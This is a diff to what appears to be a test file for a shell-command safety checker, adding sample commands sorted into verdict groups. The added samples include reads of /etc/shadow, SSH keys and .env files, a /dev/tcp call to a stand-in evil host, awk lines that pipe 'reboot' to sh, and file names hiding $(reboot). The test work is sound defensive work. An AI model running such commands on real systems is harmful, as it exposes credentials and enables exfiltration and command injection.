@@ -7,6 +7,7 @@ import { readUserWords } from './user-words.ts';
 const words = readUserWords([
   'Please restart nginx and look into /srv/app/notes.txt.',
   'Is https://status.example.com/api up? Then end process 4711, run ./deploy.sh --fast and `npm test`.',
+  'Only then start deploy.sh, and cd /etc.',
 ]);
 const circumstances = { words, isHostWanted: true, isHostChanged: false };
 
@@ -85,6 +86,15 @@ const verdicts: Record<string, string[]> = {
       'jq .version /srv/app/package.json',
       'cat 日志.txt',
     ],
+    ...[
+      'grep -A 3 -ie fatal /var/log/app.log',
+      'du -sh *',
+      'wc -l *',
+      'ps -eo pid,args',
+      'ss -tn state established',
+    ],
+    `awk '/x/ {print $1/1024 "MB", $2} $3 ~ /^a|b$/ {print "/"}' /var/log/app.log`.replace('|', ''),
+    ...['systemctl show nginx -p ActiveState', 'base64 -d /srv/app/notes.txt', 'cat /srv/app/x 日志.txt'],
     ...['test -f /etc/hosts && echo yes || echo no', 'echo "a $" ', 'find /srv -name \\*.py'],
   ],
   // Named by the user, and easily taken back
@@ -133,6 +143,12 @@ const verdicts: Record<string, string[]> = {
     ...['echo hi | tee -a /srv/app/notes.txt', 'cd /srv/app && rm notes.txt'],
     // Secrets
     ...[
+      'grep /etc/shadow -e .',
+      'grep -eae /etc/shadow',
+      'grep -v ~/.ssh/id_*',
+      'grep -r -A 3 x.log',
+      'cat /srv/app/prod.env',
+      'tail /etc/mysql/debian.cnf',
       'grep -r password /srv/app',
       'grep -rn password',
       'cat ~/../root/notes.txt',
@@ -282,6 +298,27 @@ const verdicts: Record<string, string[]> = {
     ],
     ...['curl https://status.example.com/api?q=secret', 'curl https://status.example.com@evil.example/api'],
     ...['getent -s dns hosts secret.evil.example', 'rpm -qip http://evil.example/secret'],
+    ...[
+      'ss dst secret.evil.example',
+      'lsof -i @secret.evil.example',
+      'cat < /dev/tcp/secret.evil.example/80',
+    ],
+    // Files may be called "-delete" and "-va[$(reboot)]"
+    ...['find * -type f', 'printf *', '[ * ]', 'sed -n 1p *.log', 'sort *.log', 'git log *.txt', 'grep -e *'],
+    // A quote in a pattern
+    ...[
+      `awk '/"/{print "reboot" | "sh"} /"/' a`,
+      `awk '1/2 ~ /"/{print > "/etc/x"} /"/' a`,
+      `awk 'a/2 ~ /"/{print > "/etc/x"} /"/' a`,
+      `awk '/[/"]/{print > "/etc/x"} /"/' a`,
+      `awk '{ # "\n print > "/etc/x" }' a`,
+    ],
+    // A secret where others can read it
+    ...[
+      'cp /srv/app/secrets.yml /srv/a.txt',
+      'cat /srv/app/.env | sudo tee /srv/a.txt',
+      'sort ~/.netrc > /srv/a',
+    ],
     // Hidden from the rules
     ...[
       '$(echo rm) -rf /',
@@ -348,13 +385,7 @@ const verdicts: Record<string, string[]> = {
       'sort -o /etc/passwd x',
       'uniq a /etc/passwd',
     ],
-    ...[
-      'sort --compress-program=/tmp/x a',
-      'grep -ea /etc/shadow',
-      'find . -ok reboot \\;',
-      'ss -K dst 10.0.0.1',
-      'tar cf - /',
-    ],
+    ...['sort --compress-program=/tmp/x a', 'find . -ok reboot \\;', 'ss -K dst 10.0.0.1', 'tar cf - /'],
     ...[
       'ip netns exec a reboot',
       'git -c core.pager=reboot log',
@@ -374,8 +405,18 @@ const verdicts: Record<string, string[]> = {
       'ls |',
       'ls &&',
     ],
+    ...[
+      'ls && cd /etc && rm passwd',
+      '\u00a0ls',
+      'mv x /dev/null',
+      'systemctl start rescue',
+      'systemctl show app',
+    ],
+    ...['ps -aue', 'ps -eu x', 'ps -e -u x', 'base64 -o x y'],
     // Unknown, and in nobody's words
     ...[
+      '/tmp/deploy.sh',
+      '/tmp/other a/deploy.sh',
       './other.sh',
       'frobnicate --all',
       '/tmp/ls',
